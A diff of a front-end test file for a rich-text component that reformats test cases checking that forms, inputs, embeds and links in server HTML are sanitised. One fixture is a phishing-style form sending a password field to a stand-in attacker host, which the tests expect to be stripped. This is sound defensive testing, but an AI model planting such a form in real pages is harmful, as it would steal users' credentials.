@@ -36,7 +36,11 @@ describe('rich-text', () => {
 
 describe('rich-text keeps server HTML inside its box', () => {
   it.each([
-    ['a form with fields', '<form action="https://evil.example.com"><input name="p" type="password"><button>登录</button></form><p>正文</p>', 'form, input, button'],
+    [
+      'a form with fields',
+      '<form action="https://evil.example.com"><input name="p" type="password"><button>登录</button></form><p>正文</p>',
+      'form, input, button',
+    ],
     ['a text area and a choice', '<textarea>x</textarea><select><option>1</option></select>', 'textarea, select, option'],
     ['an object and an embed', '<object data="x.swf"></object><embed src="x.swf">', 'object, embed'],
   ])('should drop %s', (_what, html, selector) => {
@@ -53,7 +57,8 @@ describe('rich-text keeps server HTML inside its box', () => {
 })
 
 describe('rich-text links', () => {
-  const article = '<p><a href="#part2">第二部分</a> <a href="https://news.example.org/a">原文</a> <a href="/">首页</a> <a href="mailto:a@example.org">信</a></p><h3 id="part2">第二部分</h3>'
+  const article =
+    '<p><a href="#part2">第二部分</a> <a href="https://news.example.org/a">原文</a> <a href="/">首页</a> <a href="mailto:a@example.org">信</a></p><h3 id="part2">第二部分</h3>'
 
   /** Taps the link reading `label`; says whether the browser was kept from following it. */
   function tap(wrapper: ReturnType<typeof mount>, label: string): boolean {
